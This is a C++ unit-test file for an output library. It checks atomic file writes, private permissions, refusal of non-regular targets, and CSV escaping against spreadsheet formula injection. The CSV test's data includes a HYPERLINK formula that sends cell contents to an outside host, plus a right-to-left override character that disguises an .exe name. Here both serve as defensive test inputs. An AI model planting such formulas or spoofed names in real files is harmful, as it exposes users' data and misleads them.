// The program's rule for the files it writes, and the fields of its CSV
// files.
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <filesystem>
#include <fstream>

#include "platform/rtl/Csv.h"
#include "platform/rtl/Exceptions.h"
#include "platform/rtl/Files.h"

namespace fs = std::filesystem;

namespace {

// Gives each test its own empty directory and a known umask. The umask belongs to the whole
// process, so the old one is saved here and put back in TearDown; otherwise later tests would
// inherit it.
class OutputFiles : public ::testing::Test {
  protected:
    void SetUp() override {
        // Process id and test name together keep parallel runs and neighbouring tests out of each
        // other's files.
        dir = fs::temp_directory_path() /
              ("rrhh-rtl-files-" + std::to_string(getpid()) + "-" +
               ::testing::UnitTest::GetInstance()->current_test_info()->name());
        // A run that was killed may have left a directory of the same name, and its files would
        // upset the entry count below.
        fs::remove_all(dir);
        fs::create_directories(dir);
        previousMask = ::umask(022);
    }
    void TearDown() override {
        ::umask(previousMask);
        fs::remove_all(dir);
    }
    std::string Read(const fs::path& path) {
        std::ifstream in(path, std::ios::binary);
        return std::string(std::istreambuf_iterator<char>(in), {});
    }
    static mode_t Mode(const fs::path& path) {
        // Zeroed first, so a failed stat yields mode 0, which matches none of the expected modes.
        struct stat st {};
        ::stat(path.c_str(), &st);
        // Drops the file type bits and keeps the permission, set-id and sticky bits.
        return st.st_mode & 07777;
    }

    fs::path dir;
    mode_t previousMask = 0;
};

TEST_F(OutputFiles, TheTargetChangesOnlyWhenTheNewFileIsComplete) {
    const fs::path target = dir / "informe.csv";
    std::ofstream(target) << "anterior";
    {
        // The inner scope ends without Commit, so the destructor has to discard the new content
        // and leave the old target as it was.
        rtl::OutputFile file(target.string());
        file.Write("nuevo");
        EXPECT_EQ(Read(target), "anterior") << "nothing shows before the commit";
    }  // abandoned
    EXPECT_EQ(Read(target), "anterior");
    // The one entry left is the target itself.
    EXPECT_EQ(std::distance(fs::directory_iterator(dir), {}), 1) << "no temporary file is left";

    rtl::OutputFile file(target.string());
    file.Write("nuevo");
    // A library that opens files by name reaches the same new file.
    std::ofstream(file.DescriptorPath(), std::ios::app) << " y más";
    // The appending stream above is a temporary that closes at the end of its statement, so its
    // text is already flushed here. It opens in append mode because a plain open would truncate
    // what Write had put there.
    file.Commit();
    EXPECT_EQ(Read(target), "nuevo y más");
}

TEST_F(OutputFiles, NewFilesAreTheUsersOnlyOrStricterWhenTheUmaskSaysSo) {
    // The result is 0600 with the umask's bits removed: 0600 & ~0277 = 0400. With a umask of 0 the
    // file is still 0600, so privacy does not depend on the user's umask.
    for (const auto& [mask, mode] :
         {std::pair<mode_t, mode_t>{022, 0600}, {0, 0600}, {077, 0600}, {0277, 0400}}) {
        SCOPED_TRACE(mask);
        ::umask(mask);
        const fs::path target = dir / ("modo-" + std::to_string(mask));
        rtl::WriteWholeFile(target.string(), "x");
        EXPECT_EQ(Mode(target), mode);
    }
    ::umask(022);
    // Under 022 an ordinary mkdir would give 0755, so 0700 on both levels shows that intermediate
    // folders are made private too.
    rtl::CreatePrivateFolders((dir / "uno" / "dos").string());
    EXPECT_EQ(Mode(dir / "uno"), 0700u);
    EXPECT_EQ(Mode(dir / "uno" / "dos"), 0700u);
}

TEST_F(OutputFiles, WhatIsNotARegularFileIsRefusedNamingIt) {
    const fs::path fifo = dir / "tubo";
    // An ordinary blocking open of a FIFO for writing waits for a reader, so a missing refusal
    // could hang this test instead of failing it.
    ASSERT_EQ(::mkfifo(fifo.c_str(), 0600), 0);
    const fs::path dangling = dir / "enlace";
    fs::create_symlink(dir / "no-existe", dangling);
    const struct {
        fs::path path;
        const char* why;
    } cases[] = {{dir, "es una carpeta"},
                 {fifo, "no es un archivo común"},
                 {dangling, "es un enlace simbólico"},
                 {dir / "no" / "existe", ""}};  // the system's words
    // Each refusal must be an EInOutError whose message starts with the path and goes on to the
    // reason.
    for (const auto& c : cases) {
        SCOPED_TRACE(c.path);
        try {
            rtl::WriteWholeFile(c.path.string(), "x");
            ADD_FAILURE() << "written";
        } catch (const rtl::EInOutError& e) {
            const std::string message = rtl::ToUtf8(e.Message());
            EXPECT_TRUE(message.starts_with("No se puede escribir '" + c.path.string() + "': "))
                << message;
            EXPECT_NE(message.find(c.why), std::string::npos) << message;
        }
    }
    // Opening through the dangling link with creation allowed would have made this file.
    EXPECT_FALSE(fs::exists(dir / "no-existe")) << "the link's target is not made";
}

TEST(CsvFields, TextsASpreadsheetWouldEvaluateArriveAsTextAndNumbersAsNumbers) {
    using rtl::CsvValue;
    // Text starting with =, +, -, @, tab or CR gets an apostrophe in front and is quoted, so a
    // spreadsheet shows it instead of evaluating it. Inside quotes a quote is doubled. NUL and the
    // direction override U+202E are dropped, and an inner line break becomes a blank. Number
    // leaves real numbers bare, so -50 stays -50, but content that is no number, such as "-" or
    // "=1", is handled as text.
    const struct {
        rtl::String value;
        CsvValue kind;
        const char16_t* written;
    } cases[] = {
        {u"=1+1", CsvValue::Text, u"\"'=1+1\""},
        {u"+1", CsvValue::Text, u"\"'+1\""},
        {u"-1", CsvValue::Text, u"\"'-1\""},
        {u"@A1", CsvValue::Text, u"\"'@A1\""},
        {u"\t=1", CsvValue::Text, u"\"'\t=1\""},
        {u"\r=1", CsvValue::Text, u"\"'\r=1\""},
        {u"=HYPERLINK(\"http://x?c=\"&D2;\"Ver\")", CsvValue::Text,
         u"\"'=HYPERLINK(\"\"http://x?c=\"\"&D2;\"\"Ver\"\")\""},
        {u"a=b", CsvValue::Text, u"a=b"},
        {rtl::String(u"Ana\0x", 5), CsvValue::Text, u"Anax"},
        {u"\u202Egnp.exe", CsvValue::Text, u"gnp.exe"},
        {u"Pérez, Ana", CsvValue::Text, u"\"Pérez, Ana\""},
        {u"dos\nlíneas", CsvValue::Text, u"dos líneas"},
        {u"-50", CsvValue::Number, u"-50"},
        {u"33.3333", CsvValue::Number, u"33.3333"},
        {u"1e+20", CsvValue::Number, u"1e+20"},
        {u"-", CsvValue::Number, u"\"'-\""},
        {u"=1", CsvValue::Number, u"\"'=1\""},
        {u"", CsvValue::Text, u""},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(rtl::ToUtf8(c.value));
        rtl::String line;
        rtl::AppendCsvField(line, c.value, c.kind);
        // Compared as UTF-8 so that a failure prints readable text.
        EXPECT_EQ(rtl::ToUtf8(line), rtl::ToUtf8(c.written));
    }
    rtl::String line;
    // The last argument names the separators that force quoting; the default already covers the
    // comma, as the name with a comma above shows.
    rtl::AppendCsvField(line, u"a;b", CsvValue::Text, {u';'});
    EXPECT_EQ(line, u"\"a;b\"") << "the separator the file uses is quoted";
}

}  // namespace
